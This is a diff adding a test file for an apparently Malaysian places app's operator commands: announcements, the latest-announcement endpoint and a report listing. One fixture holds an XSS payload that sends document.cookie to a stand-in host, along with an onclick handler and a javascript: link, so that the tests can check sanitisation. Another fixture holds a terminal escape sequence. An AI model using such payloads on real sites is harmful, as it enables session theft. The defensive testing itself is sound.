@@ -1,0 +1,109 @@
+import { spawnSync } from 'node:child_process';
+import { writeFileSync } from 'node:fs';
+import { join } from 'node:path';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import type { TestServer } from '../testing';
+import { startTestServer } from '../testing';
+import { announce } from './announce';
+import { CommandError } from './CommandError';
+import { reportLines } from './reports';
+
+let server: TestServer;
+beforeAll(async () => {
+  server = await startTestServer({ seedPlaces: 50 });
+});
+afterAll(() => server.close());
+
+const latest = () => server.request<{ _id: string; content: string }>('/api/latest-announcement');
+
+describe('latest-announcement', () => {
+  it('answers 404 while none is published, then the newest one', async () => {
+    expect(await latest()).toMatchObject({ status: 404, body: { message: expect.any(String) } });
+
+    const first = announce(server.app.stores, '<p>Pertama</p>');
+    const second = announce(server.app.stores, '<p>Kedua</p>');
+    // Published within one second, the later one still sorts after the earlier.
+    expect(second._id > first._id).toBe(true);
+    expect(await latest()).toEqual({
+      status: 200,
+      body: { _id: second._id, content: '<p>Kedua</p>' },
+    });
+  });
+});
+
+/** Runs an operator command as `npm run` does, on the test server's data folder. */
+function command(...args: string[]) {
+  const cli = join(import.meta.dirname, 'cli.ts');
+  const run = spawnSync(join('node_modules', '.bin', 'tsx'), [cli, ...args], {
+    env: { ...process.env, SELERIKA_DATA_DIR: server.dataDir },
+    encoding: 'utf8',
+  });
+  return { status: run.status, out: run.stdout, err: run.stderr };
+}
+
+describe('npm run announce', () => {
+  it('publishes a markup file holding a script without the script', async () => {
+    const file = join(server.dataDir, 'raya.html');
+    writeFileSync(
+      file,
+      '<h2>Salam Aidilfitri</h2><script>fetch("https://x.test/?" + document.cookie)</script>' +
+        '<p onclick="steal()">Jom <a href="javascript:alert(1)">klik</a></p>',
+    );
+    const published = command('announce', file);
+    expect(published).toMatchObject({ status: 0, out: expect.stringMatching(/^Published/) });
+    const { body } = await latest();
+    expect(published.out).toContain(body._id);
+    expect(body.content).toBe('<h2>Salam Aidilfitri</h2><p>Jom <a>klik</a></p>');
+
+    const empty = join(server.dataDir, 'empty.html');
+    writeFileSync(empty, '<script>alert(1)</script>');
+    expect(command('announce', empty)).toMatchObject({ status: 1, err: /Nothing is left/ });
+    expect(command('announce')).toMatchObject({ status: 1, err: /Usage/ });
+    expect((await latest()).body).toEqual(body);
+  }, 30_000);
+});
+
+describe('announce', () => {
+  it.each([
+    ['empty', ''],
+    ['nothing left once safe', '<script>alert(1)</script><p> </p>'],
+    ['too large', `<p>${'x'.repeat(70_000)}</p>`],
+  ])('refuses markup that is %s and publishes nothing', async (_case, markup) => {
+    const before = (await latest()).body;
+    expect(() => announce(server.app.stores, markup)).toThrow(CommandError);
+    expect((await latest()).body).toEqual(before);
+  });
+});
+
+describe('reports', () => {
+  it('lists reports newest first with the place name and the suggested position', async () => {
+    const [older, newer] = server.rows<{ id: string; name: string }>(
+      `SELECT p.id, json_extract(r.record, '$.name') AS name
+       FROM places p JOIN place_records r ON r.seq = p.seq LIMIT 2`,
+    );
+    const send = (body: object) =>
+      server.request({ method: 'POST', url: '/v3/feedback/report', payload: body });
+    await send({
+      deviceId: 'phone-1',
+      placeId: older.id,
+      reportTypes: { halal: 1 },
+      reportMsg: {},
+    });
+    await send({
+      deviceId: 'phone-2',
+      placeId: newer.id,
+      reportTypes: { address: 1, others: 1 },
+      reportMsg: { comment: 'Dah pindah\u001b[2J', position: { lat: '3.1391', lng: '101.6869' } },
+    });
+
+    const lines = reportLines(server.app.stores);
+    expect(lines).toHaveLength(4);
+    expect(lines[0]).toMatch(/^\d{4}-\d\d-\d\d \d\d:\d\d UTC {2}/);
+    expect(lines[0]).toContain(`${JSON.stringify(newer.name)} ${newer.id}  address, others`);
+    expect(lines[1]).toBe('  comment: "Dah pindah\\u001b[2J"');
+    expect(lines[2]).toBe('  suggested position: "3.1391", "101.6869"');
+    expect(lines[3]).toContain(`${JSON.stringify(older.name)} ${older.id}  halal`);
+    expect(lines.join('\n')).not.toContain('phone-');
+    expect(reportLines(server.app.stores, 1)).toHaveLength(3);
+  });
+});
